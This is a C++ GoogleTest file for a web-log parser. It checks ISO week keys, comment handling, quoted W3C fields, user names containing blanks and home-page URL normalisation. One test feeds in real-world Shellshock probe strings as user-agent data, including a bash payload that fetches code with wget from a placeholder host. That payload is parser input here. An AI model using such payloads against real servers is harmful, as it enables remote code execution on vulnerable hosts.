// Faults met on real logs: week keys at the turn of the year, comment lines before a log's first
// line, fields that vanished (quotes in a W3C agent, blanks in a common-log user name) and the
// home page counted as two pages.

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "mergemonitor/parser/line_parser.h"
#include "mergemonitor/parser/parse_file.h"
#include "platform/datetime/datetime.h"

namespace orv::merge {
namespace {

using testing::ParseFile;
using testing::WriteTemp;

std::string W3cLog(const std::vector<std::string>& lines) {
  std::string text =
      "#Software: Microsoft Internet Information Services 7.5\n#Version: 1.0\n"
      "#Fields: date time s-ip cs-method cs-uri-stem cs-uri-query s-port cs-username c-ip "
      "cs(User-Agent) cs(Referer) sc-status sc-substatus sc-win32-status time-taken\n";
  for (const std::string& l : lines) text += l + "\n";
  return text;
}

TEST(RealLogFaults, WeekKeysAreIsoWeeksOfTheirOwnYear) {
  // One line a day from Monday 29 December 2008 to Monday 4 January 2010.
  std::vector<std::string> lines;
  std::vector<dt::Date> days;
  const double first = dt::EncodeDate(2008, 12, 29);
  const double last = dt::EncodeDate(2010, 1, 4);
  for (double day = first; day <= last; day += 1) {
    const dt::Date d = dt::DecodeDate(day);
    days.push_back(d);
    char date[16];
    std::snprintf(date, sizeof date, "%04d-%02d-%02d", d.year, d.month, d.day);
    lines.push_back(std::string(date) +
                    " 12:00:00 10.0.0.1 GET /a.htm - 80 - 10.0.0.2 "
                    "Mozilla/5.0 - 200 0 0 15");
  }
  const auto parsed = ParseFile(WriteTemp("weeks.log", W3cLog(lines)));
  ASSERT_EQ(parsed.lines.size(), days.size());

  struct Case {
    int y, m, d, key;
  };
  const Case known[] = {
      {2008, 12, 29, 200901}, {2009, 1, 1, 200901},   {2009, 1, 4, 200901},   {2009, 1, 5, 200902},
      {2009, 6, 15, 200925},  {2009, 12, 27, 200952}, {2009, 12, 28, 200953}, {2010, 1, 1, 200953},
      {2010, 1, 3, 200953},   {2010, 1, 4, 201001},
  };
  for (const Case& c : known) {
    const auto at = static_cast<std::size_t>(dt::EncodeDate(c.y, c.m, c.d) - first);
    EXPECT_EQ(parsed.lines[at].DWeekNo, c.key) << c.y << "-" << c.m << "-" << c.d;
  }
  // Keys rise with the days, and a new week begins on Mondays only: sorted by key, no day of a
  // year's first days comes after the December that follows it.
  for (std::size_t i = 1; i < parsed.lines.size(); ++i) {
    const int before = parsed.lines[i - 1].DWeekNo;
    const int now = parsed.lines[i].DWeekNo;
    const bool monday = dt::IsoDayOfWeek(first + static_cast<double>(i)) == 1;
    EXPECT_EQ(now != before, monday) << "day " << i;
    EXPECT_GE(now, before) << "day " << i;
  }
}

TEST(RealLogFaults, ACommentLineDoesNotDecideTheFormat) {
  const std::string combined =
      "10.0.0.1 - - [10/Oct/2020:13:55:36 +0000] \"GET /a.html HTTP/1.1\" 200 2326 "
      "\"http://example.com/\" \"Mozilla/5.0\"\n"
      "10.0.0.2 - - [10/Oct/2020:13:56:36 +0000] \"GET /b.html HTTP/1.1\" 404 100 \"-\" "
      "\"Mozilla/5.0\"\n";
  for (const std::string comment : {"# This is a sample log\n", "#\n", "#!/no/directive\n"}) {
    const auto parsed = ParseFile(WriteTemp("commented.log", comment + combined));
    EXPECT_EQ(parsed.log_format, kFormatCommon) << comment;
    ASSERT_EQ(parsed.lines.size(), 2u) << comment;
    EXPECT_EQ(parsed.lines[1].StatusCode, 404);
    EXPECT_EQ(parsed.dropped + parsed.bad_dates, 0);
  }
  // A W3C directive still decides it.
  const auto w3c = ParseFile(WriteTemp(
      "w3c.log", W3cLog({"2020-10-10 12:00:00 10.0.0.1 GET /a.htm - 80 - 10.0.0.2 Mozilla/5.0 - "
                         "200 0 0 15"})));
  EXPECT_EQ(w3c.log_format, kFormatExtended);
  EXPECT_EQ(w3c.lines.size(), 1u);
}

TEST(RealLogFaults, QuotesInAW3cAgentKeepTheColumns) {
  // The shellshock probes of real IIS logs, and a quoted cookie-like value with a blank.
  const auto parsed = ParseFile(WriteTemp(
      "shellshock.log",
      W3cLog({
          "2014-10-01 00:00:01 10.0.0.1 GET / - 80 - 1.2.3.4 ()+{+:;+};+system(\"\") - 404 0 2 15",
          "2014-10-01 00:00:02 10.0.0.1 GET /cgi-bin/x - 80 - 1.2.3.4 "
          "()+{+:;+};+/bin/bash+-c+\"wget+http://x/y\" - 404 0 2 15",
          "2014-10-01 00:00:03 10.0.0.1 GET /b.htm - 80 - 1.2.3.5 \"Mozilla/5.0 (X11)\" \"\" 200 "
          "0 0 15",
      })));
  ASSERT_EQ(parsed.lines.size(), 3u);
  EXPECT_EQ(parsed.dropped + parsed.bad_dates + parsed.failed, 0);
  EXPECT_EQ(parsed.lines[0].StatusCode, 404);
  EXPECT_EQ(parsed.lines[0].Agent, "()+{+:;+};+system()");  // quotes leave the agent text
  EXPECT_EQ(parsed.lines[1].StatusCode, 404);
  EXPECT_EQ(parsed.lines[1].URL, "/cgi-bin/x");
  EXPECT_EQ(parsed.lines[2].StatusCode, 200);
  EXPECT_EQ(parsed.lines[2].Agent, "Mozilla/5.0 (X11)");  // a field opened by a quote groups
  EXPECT_EQ(parsed.lines[2].Referer, "Unknown");
}

TEST(RealLogFaults, ACommonLogUserNameWithBlanksKeepsItsLine) {
  const auto parsed = ParseFile(WriteTemp(
      "users.log",
      "10.0.0.1 - frank [10/Oct/2020:13:55:36 +0000] \"GET /a.html HTTP/1.1\" 200 2326\n"
      "10.0.0.2 - John Begood [10/Oct/2020:13:56:36 +0000] \"GET /b.html HTTP/1.1\" 404 7\n"
      "10.0.0.3 - Anne Marie Smith [10/Oct/2020:13:57:36 +0000] \"GET /c.html HTTP/1.1\" 200 "
      "9\n"));
  ASSERT_EQ(parsed.lines.size(), 3u);
  EXPECT_EQ(parsed.dropped + parsed.bad_dates, 0);
  EXPECT_EQ(parsed.lines[1].AuthUser, "John Begood ");
  EXPECT_EQ(parsed.lines[1].URL, "/b.html");
  EXPECT_EQ(parsed.lines[1].StatusCode, 404);
  EXPECT_EQ(parsed.lines[1].Bytes, 7);
  EXPECT_EQ(parsed.lines[2].AuthUser, "Anne Marie Smith ");
  EXPECT_EQ(parsed.lines[2].DMinute, "57");
}

TEST(RealLogFaults, TheHomePageIsOnePage) {
  struct Case {
    const char* request;
    bool keep_queries;
    const char* url;
  };
  const Case cases[] = {
      {"/", false, "/default.asp"},
      {"/?flav=rss", false, "/default.asp"},
      {"/default.asp", false, "/default.asp"},
      {"/news/", false, "/news/index.html"},
      {"/news/?page=2", false, "/news/index.html"},
      {"/?a=1", true, "/default.asp?a=1"},
      {"/news/?page=2", true, "/news/index.html?page=2"},
  };
  for (const Case& c : cases) {
    testing::ParseOptions opt;
    opt.settings.def_page = "index.html";
    opt.settings.keep_all_queries = c.keep_queries;
    const auto parsed = ParseFile(
        WriteTemp("home.log", std::string("10.0.0.1 - - [10/Oct/2020:13:55:36 +0000] \"GET ") +
                                  c.request + " HTTP/1.1\" 200 2326\n"),
        opt);
    ASSERT_EQ(parsed.lines.size(), 1u) << c.request;
    EXPECT_EQ(parsed.lines[0].URL, c.url) << c.request << (c.keep_queries ? " kept" : "");
  }
}

}  // namespace
}  // namespace orv::merge
